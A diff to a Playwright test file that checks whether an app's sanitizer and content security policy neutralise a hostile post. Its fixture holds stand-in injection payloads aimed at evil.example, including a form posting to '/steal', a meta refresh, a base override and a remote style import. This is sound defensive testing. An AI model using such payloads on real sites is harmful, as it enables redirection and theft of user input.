@@ -1,5 +1,5 @@
-import { expect, test, type Page } from '@playwright/test';
-import { completeFirstRun, demo, watchPageErrors } from './support';
+import type { Page } from '@playwright/test';
+import { expect, test, completeFirstRun, demo, watchPageErrors } from './support';
 
 // An action that cannot happen should fail with its own message, not the test's timeout.
 test.use({ actionTimeout: 15_000 });
@@ -299,6 +299,7 @@ const hostileHtml = (lang: string, appOrigin: string) =>
     '<iframe src="http://example.com/embed"></iframe>',
     '<table><tr><td>wide</td><td>table</td></tr></table>',
     '<base href="https://evil.example/">',
+    '<style>@import url("https://evil.example/sheet.css"); p { color: #222; }</style>',
     '<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">',
     '<form action="https://evil.example/steal" method="post" target="_top"><input name="q" value="x"><button id="form-send">send</button></form>',
     `<img id="map-image" usemap="#hostile-map" width="300" height="40" src="${demo.url}/wp-content/uploads/2023/05/law_icon.png">`,
@@ -312,7 +313,7 @@ const hostileHtml = (lang: string, appOrigin: string) =>
 type ProbeReport = { probe: string; scripts: string; attempts: Record<string, string> };
 
 for (const lang of ['en', 'ne'] as const) {
-  test(`a hostile post runs no script and navigates nothing (${lang})`, async ({ page, baseURL }) => {
+  test(`a hostile post runs no script and navigates nothing (${lang})`, async ({ page, baseURL, cspViolations }) => {
     const appOrigin = new URL(baseURL!).origin;
     const post = (lang: string) => hostileHtml(lang, appOrigin);
     await demo.addPosts([
@@ -340,9 +341,14 @@ for (const lang of ['en', 'ne'] as const) {
     });
     const popups: string[] = [];
     page.on('popup', (p) => popups.push(p.url()));
+    // Requests that left for evil.example; one the policy refused never left.
     const evil: string[] = [];
     page.on('request', (r) => {
       if (r.url().includes('evil.example')) evil.push(r.url());
+    });
+    page.on('requestfailed', (r) => {
+      // Chromium's reason for a load the policy refused.
+      if (r.failure()?.errorText === 'csp') evil.splice(evil.indexOf(r.url()), 1);
     });
     // What the frame probes report back.
     await page.addInitScript(() => {
@@ -371,6 +377,11 @@ for (const lang of ['en', 'ne'] as const) {
     expect(page.url()).toBe(home);
     expect(popups).toEqual([`${demo.url}/?via=top-link`, `${demo.url}/?via=area`, `${demo.url}/?via=svg`]);
     expect(evil).toEqual([]);
+    // The policy, not only the sanitizer, stopped the post's style sheet from elsewhere. It
+    // also refuses the handlers and the <base> while the sanitizer parses the post (its parse
+    // document inherits the policy), before they are dropped; nothing else was blocked.
+    const blocked = cspViolations.take(/^(style-src(-elem)?|script-src-attr|base-uri) blocked/);
+    expect(blocked.filter((v) => v.includes('https://evil.example/sheet.css'))).toHaveLength(1);
     await expect(content.locator('script, base, meta, form[action], [formaction]')).toHaveCount(0);
     await expect(content.locator('.kv-table-scroll table')).toHaveCount(1);
     // Both probe frames ran their scripts (players need them); from the app's own origin the
